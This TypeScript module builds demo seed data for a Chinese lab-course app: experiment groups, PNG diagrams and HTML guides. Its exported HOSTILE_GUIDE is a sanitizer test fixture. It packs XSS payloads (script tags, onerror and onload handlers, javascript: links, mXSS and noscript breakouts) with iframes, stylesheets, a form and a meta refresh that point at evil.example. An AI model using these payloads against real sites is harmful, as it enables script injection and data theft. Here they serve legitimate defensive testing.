/*
 * Builds the experiment groups of the demo seed, with their guides as ready HTML strings. Diagrams
 * are drawn pixel by pixel as PNGs and set into guides by string templates, along with step lists
 * and tables. drafts pairs those guides with group texts and courses, and createExperimentSeed
 * then adds school, owner, cover and experiment ids. The two exported guides are built once when
 * the module loads, while drafts rebuilds its pictures and arrays on each call. Experiment ids and
 * cover numbers come from list positions, so the order of the drafts is part of the data.
 */
import { png, type Rgb } from './png';
import type { SeedExperiment, SeedExperimentGroup } from './types';

/*
 * The demo school's experiment groups. Guides are HTML as a teacher's editor would write it:
 * headings, lists, tables, code and pictures. Pictures are inline PNGs, since the app shows
 * only absolute or inline raster images in a guide and the seed does not know its origin.
 */

/** A diagram-like picture: a tinted ground, a grid and a few boxes joined by a line. */
function diagram(hue: Rgb, boxes: number, width = 320): string {
  const [r, g, b] = hue;
  const height = 160;
  // Dividing by boxes + 1 leaves a margin at both ends: 320 wide with 3 boxes gives a step of 80
  // and centres at 80, 160 and 240. A box is 43 pixels wide, so at the default width six boxes
  // (step 45) still stand apart and seven (step 40) would run together.
  const step = Math.floor(width / (boxes + 1));
  // The tests run from front to back and the first match decides the pixel, so boxes cover the
  // line, and the line covers the grid. Reordering them would draw the line across the boxes.
  return png(width, height, (x, y) => {
    for (let i = 1; i <= boxes; i++) {
      const cx = i * step;
      // The 80 here and in the line test is half of the fixed height of 160; a change of height
      // needs both changed to keep the row centred.
      if (Math.abs(x - cx) < 22 && Math.abs(y - 80) < 18) return [r, g, b];
    }
    // The line runs from the first centre to the last. With a single box both ends fall on the
    // same x, so no line is drawn.
    if (Math.abs(y - 80) < 2 && x > step && x < boxes * step) return [90, 90, 90];
    if (x % 20 === 0 || y % 20 === 0) return [232, 236, 242];
    return [250, 251, 253];
  });
}

/**
 * Cells go in as raw HTML without escaping, so callers write entities themselves where text
 * contains markup characters. Row lengths are not compared with the head. It is a const, so it has
 * to stand above the exported guides, which call it while the module loads.
 */
const table = (head: string[], rows: string[][]): string =>
  `<table><thead><tr>${head.map((h) => `<th>${h}</th>`).join('')}</tr></thead><tbody>` +
  rows.map((r) => `<tr>${r.map((c) => `<td>${c}</td>`).join('')}</tr>`).join('') +
  '</tbody></table>';

/**
 * Title and steps are inserted as HTML, which lets a step carry a code element. The title also
 * lands inside the alt attribute, where a double quote would end the attribute early. The extra
 * part must be complete block HTML, since it sits between the step list and the closing paragraph.
 */
function guide(title: string, steps: string[], picture: string, extra = ''): string {
  return (
    `<h2>${title}</h2><p>实验目的：掌握${title}的基本方法，并能记录和分析实验结果。</p>` +
    `<p><img src="${picture}" alt="${title}示意图"></p>` +
    `<h3>实验步骤</h3><ol>${steps.map((s) => `<li>${s}</li>`).join('')}</ol>` +
    extra +
    '<p>完成后将实验截图和结论整理成实验报告提交。</p>'
  );
}

/**
 * Each tint marks one shared picture in drafts: blue for net, green for tree, orange for cloud.
 */
const BLUE: Rgb = [64, 128, 255];
const GREEN: Rgb = [46, 170, 110];
const ORANGE: Rgb = [245, 140, 50];

/**
 * A guide whose author pasted in everything that must never run or load in the app. What
 * survives is only its text, its table and its plain links.
 */
export const HOSTILE_GUIDE = [
  '<h2>不可信内容演示</h2>',
  '<p>这份指导来自外部编辑器，显示时只应剩下文字、表格和链接。</p>',
  "<script>window.__guideRan = 'script'; alert('script')</script>",
  '<img src="x" onerror="window.__guideRan=\'onerror\';alert(\'onerror\')" alt="坏图片">',
  '<img src="data:image/svg+xml,%3Csvg xmlns=%22http://www.w3.org/2000/svg%22 onload=%22alert(1)%22/%3E" alt="SVG 图片">',
  '<svg><script>alert(\'svg\')</script><circle r="5" onload="alert(\'svg-onload\')"/></svg>',
  '<iframe src="https://evil.example/frame"></iframe>',
  '<iframe srcdoc="&lt;script&gt;parent.__guideRan=\'srcdoc\'&lt;/script&gt;"></iframe>',
  '<style>@import url("https://evil.example/steal.css"); body { display: none !important; }</style>',
  '<link rel="stylesheet" href="https://evil.example/theme.css">',
  '<meta http-equiv="refresh" content="0;url=https://evil.example/">',
  '<base href="https://evil.example/">',
  '<p style="background:url(https://evil.example/bg.png)" onclick="alert(\'click\')">点击这段文字不应有任何反应</p>',
  '<p><a href="javascript:alert(\'link\')">javascript 链接</a></p>',
  '<p><a href="JaVaScRiPt&#58;window.__guideRan=\'entity\'">编码的 javascript 链接</a></p>',
  '<p><a href="/#/pages/user/user">站内链接</a></p>',
  '<p><a href="https://example.org/guide" target="_self">外部链接</a></p>',
  '<form action="https://evil.example/collect"><input name="q" value="x"><button>提交表单</button></form>',
  '<object data="https://evil.example/x.swf"></object><embed src="https://evil.example/y.swf">',
  '<math><mtext><table><mglyph><style><img src=x onerror="alert(\'mxss\')"></style></mglyph></table></mtext></math>',
  '<noscript><p title="</noscript><img src=x onerror=alert(\'noscript\')>"></p></noscript>',
  table(['项目', '说明'], [['表格', '表格应当保留']]),
].join('\n');

/**
 * A guide that uses everything an editor can write: headings, lists nested three deep (numbered
 * and bulleted), a list that goes on counting after a picture, a table much wider than a phone,
 * long lines of code, a quote and a picture wider than the screen.
 */
export const STRUCTURED_GUIDE = [
  '<h2>命令速查表</h2>',
  '<p>本实验整理 Linux 常用命令，完成后请把速查表截图附在实验报告中。</p>',
  '<blockquote><p>提示：所有命令都在云主机的终端中执行，不需要管理员权限的步骤请不要使用 <code>sudo</code>。</p></blockquote>',
  '<h3>准备工作</h3>',
  '<ul>',
  '<li>登录云主机<ul><li>用户名与密码见课程通知</li><li>首次登录后修改密码<ul><li>密码至少 8 位</li><li>包含字母和数字</li></ul></li></ul></li>',
  '<li>打开终端</li>',
  '</ul>',
  '<h3>实验步骤</h3>',
  '<ol>',
  '<li>查看当前目录<ol><li>执行 <code>pwd</code></li><li>执行 <code>ls -la</code><ol><li>记录隐藏文件的数量</li><li>记录目录的权限</li></ol></li></ol></li>',
  '<li>进入日志目录<ul><li>执行 <code>cd /var/log</code></li><li>查看最近修改的文件</li></ul></li>',
  '<li>统计日志大小</li>',
  '</ol>',
  `<p><img src="${diagram([46, 170, 110], 6, 960)}" alt="日志处理流程图" width="960" height="160"></p>`,
  '<ol start="4">',
  '<li>压缩七天前的日志</li>',
  '<li>整理命令速查表</li>',
  '</ol>',
  '<h3>常用命令</h3>',
  table(
    ['命令', '作用', '常用选项', '示例', '输出说明', '注意事项'],
    [
      [
        'ls',
        '列出目录内容',
        '-l 详细信息，-a 含隐藏文件，-h 易读大小',
        'ls -lah /var/log',
        '每行一个文件：权限、链接数、属主、大小、时间、名称',
        '文件名以点开头的是隐藏文件',
      ],
      [
        'find',
        '按条件查找文件',
        '-name 名称，-type 类型，-mtime 修改时间',
        'find /var/log -name "*.log" -mtime +7',
        '每行一个匹配的路径',
        '搜索整个根目录会很慢，请限定目录',
      ],
      [
        'du',
        '统计磁盘用量',
        '-s 只显示总计，-h 易读大小',
        'du -sh /var/log',
        '目录的总大小',
        '没有读权限的目录会报错',
      ],
    ],
  ),
  '<h3>参考命令</h3>',
  '<pre><code>find /var/log -type f -name "*.log" -mtime +7 -exec gzip {} \\; &amp;&amp; du -sh /var/log &amp;&amp; ls -lh /var/log | sort -k5 -h | tail -n 5</code></pre>',
  '<p>完成后将实验截图和结论整理成实验报告提交。</p>',
].join('');

/**
 * The hand-written part of a group. What is the same for the whole first school, or follows from
 * the position in the list, is added in createExperimentSeed.
 */
interface GroupDraft {
  uid: string;
  name: string;
  /**
   * Copied unchanged, 丨丨 included. The drafts cover several shapes: no separator, one, two in a
   * row, and an empty string.
   */
  desc: string;
  /**
   * Becomes course_ids; a group can belong to more than one course, as exg-15 does.
   */
  courses: string[];
  /**
   * Pairs in display order, since the position gives the experiment its uid. An empty guide is
   * allowed, and so is an empty list (exg-11).
   */
  experiments: Array<[name: string, guide: string]>;
}

/**
 * Collects its arguments into the array that guide expects. Inside guide the parameter of the same
 * name hides this helper.
 */
const steps = (...s: string[]) => s;

function drafts(): GroupDraft[] {
  // Each picture is drawn once per call and its string reused by many guides, which avoids
  // encoding the same PNG for every experiment.
  const net = diagram(BLUE, 3);
  const tree = diagram(GREEN, 4);
  const cloud = diagram(ORANGE, 2);
  const ports = table(
    ['协议', '端口', '说明'],
    [
      ['HTTP', '80', '网页访问'],
      ['HTTPS', '443', '加密网页访问'],
      ['DNS', '53', '域名解析'],
    ],
  );
  // The name serves both as the experiment's name and as the guide's title. Without any steps it
  // falls back to three general ones, so plain('VLAN划分', net) still has a full list.
  const plain = (name: string, picture: string, ...s: string[]): [string, string] => [
    name,
    guide(name, s.length ? s : steps('登录云主机', '按指导完成操作', '记录实验结果'), picture),
  ];
  // Append new groups at the end: inserting one earlier shifts the cover of each group after it.
  return [
    {
      uid: 'exg-01',
      name: 'TCP/IP协议分析',
      desc: '使用抓包工具分析TCP三次握手与四次挥手丨丨本实验需要在云主机上安装Wireshark，课前请阅读教材第三章。',
      courses: ['crs-01'],
      experiments: [
        [
          'TCP三次握手抓包',
          guide(
            'TCP三次握手抓包',
            steps('启动云主机并打开 Wireshark', '过滤 <code>tcp.port == 80</code>', '访问网页并停止抓包'),
            net,
            `<h3>常用端口</h3>${ports}<pre><code>sudo tcpdump -i eth0 port 80</code></pre>` +
              '<p>参考资料：<a href="https://www.wireshark.org/docs/">Wireshark 文档</a></p>',
          ),
        ],
        plain('UDP报文分析', net, '发送 DNS 查询', '抓取 UDP 报文', '对比 TCP 与 UDP 首部'),
        ['ICMP与ping', ''],
      ],
    },
    {
      uid: 'exg-02',
      name: '路由与交换配置',
      desc: '静态路由、VLAN 划分与交换机基本配置丨丨实验环境为模拟器，每组两人。',
      courses: ['crs-01'],
      experiments: [plain('静态路由配置', net), plain('VLAN划分', net)],
    },
    {
      uid: 'exg-03',
      name: '进程与线程',
      desc: '进程创建、线程同步与调度算法模拟',
      courses: ['crs-02'],
      experiments: [plain('fork与exec', cloud), plain('互斥锁与条件变量', cloud)],
    },
    {
      uid: 'exg-04',
      name: '线性表与链表',
      desc: '顺序表与单链表的实现丨丨要求使用C语言完成，并通过全部测试用例。',
      courses: ['crs-03'],
      experiments: [plain('顺序表', tree), plain('单链表', tree), plain('双向循环链表', tree)],
    },
    {
      uid: 'exg-05',
      name: '树与二叉树',
      desc: '二叉树的遍历、构造与应用丨丨丨丨本组实验分三次完成。',
      courses: ['crs-03'],
      experiments: [plain('二叉树遍历', tree), plain('哈夫曼编码', tree)],
    },
    {
      uid: 'exg-06',
      name: '图算法',
      desc: '最短路径与最小生成树',
      courses: ['crs-03'],
      experiments: [plain('Dijkstra最短路径', tree), plain('Prim最小生成树', tree)],
    },
    {
      uid: 'exg-07',
      name: 'Linux基础命令',
      desc: '文件、目录与文本处理命令丨丨课后完成命令速查表。',
      courses: ['crs-04'],
      experiments: [
        plain('文件与目录', cloud),
        plain('文本处理三剑客', cloud),
        ['命令速查表', STRUCTURED_GUIDE],
      ],
    },
    {
      uid: 'exg-08',
      name: 'Shell脚本编程',
      desc: '变量、分支、循环与函数',
      courses: ['crs-04'],
      experiments: [plain('第一个脚本', cloud), plain('批量处理日志', cloud)],
    },
    {
      uid: 'exg-09',
      name: '用户与权限管理',
      desc: '用户、用户组与文件权限丨丨需要管理员权限的步骤请在云主机上完成。',
      courses: ['crs-04'],
      experiments: [plain('用户与用户组', cloud)],
    },
    {
      uid: 'exg-10',
      name: '虚拟化与云主机',
      desc: '云主机的创建、快照与镜像',
      courses: ['crs-05'],
      experiments: [plain('创建云主机', cloud), plain('快照与恢复', cloud)],
    },
    {
      uid: 'exg-11',
      name: '对象存储实践',
      desc: '对象存储的桶与访问策略（子实验编写中）',
      courses: ['crs-05'],
      experiments: [],
    },
    {
      uid: 'exg-12',
      name: 'Python基础语法',
      desc: '变量、控制流与函数丨丨每个子实验附带自动评测。',
      courses: ['crs-07'],
      experiments: [plain('变量与类型', net), plain('控制流', net), plain('函数', net)],
    },
    {
      uid: 'exg-13',
      name: '文件与异常',
      desc: '',
      courses: ['crs-07'],
      experiments: [plain('读写文件', net)],
    },
    {
      uid: 'exg-14',
      name: '网页爬虫入门',
      desc: '使用requests库获取网页丨丨请遵守目标网站的访问规则。',
      courses: ['crs-07'],
      experiments: [plain('发送请求', net), ['解析网页', '']],
    },
    {
      uid: 'exg-15',
      name: '不可信内容演示',
      desc: '一份来自外部的实验指导丨丨其中的脚本、框架和样式都不应生效。',
      courses: ['crs-01', 'crs-07'],
      experiments: [['外部导入的指导', HOSTILE_GUIDE], plain('正常的指导', net)],
    },
    {
      uid: 'exg-16',
      name: 'Web安全基础',
      desc: '常见 Web 漏洞原理与防护',
      courses: ['crs-06'],
      experiments: [plain('跨站脚本防护', net), plain('SQL注入防护', net)],
    },
    {
      uid: 'exg-17',
      name: 'SQL查询',
      desc: '单表查询、连接与分组统计',
      courses: ['crs-08'],
      experiments: [plain('单表查询', tree)],
    },
    {
      uid: 'exg-h1',
      name: 'Java面向对象',
      desc: '类、继承与接口丨丨往届课程的实验。',
      courses: ['crs-h1'],
      experiments: [plain('类与对象', tree)],
    },
  ];
}

/** The experiment groups of the demo seed: the first school's teacher wrote them all, the second school has one of its own. */
export function createExperimentSeed(teacherId: string, otherTeacherId: string): SeedExperimentGroup[] {
  // Covers cycle through 17 files: index 0 gets cover-1, index 16 gets cover-17, and index 17
  // (exg-h1) starts again at cover-1. Experiment uids count from 1 within the group, as in
  // exg-01-e1, so inserting an experiment in the middle renumbers those behind it.
  const groups = drafts().map((d, i): SeedExperimentGroup => ({
    uid: d.uid,
    school_id: 'sch-1',
    owner_id: teacherId,
    name: d.name,
    desc: d.desc,
    image_url: `/sandbox-assets/cover-${(i % 17) + 1}.svg`,
    course_ids: d.courses,
    experiments: d.experiments.map(([name, guideHtml], j): SeedExperiment => ({
      uid: `${d.uid}-e${j + 1}`,
      name,
      guide: guideHtml,
    })),
  }));
  // Added after the mapping because that step stamps sch-1 and teacherId on each draft. This group
  // belongs to the other school and teacher and is tied to no course.
  groups.push({
    uid: 'exg-x1',
    school_id: 'sch-2',
    owner_id: otherTeacherId,
    name: 'PLC编程基础',
    desc: '梯形图与定时器丨丨青岚职业技术学院实训项目。',
    image_url: '/sandbox-assets/cover-3.svg',
    course_ids: [],
    experiments: [{ uid: 'exg-x1-e1', name: '梯形图入门', guide: '<p>青岚学院的实验指导。</p>' }],
  });
  return groups;
}
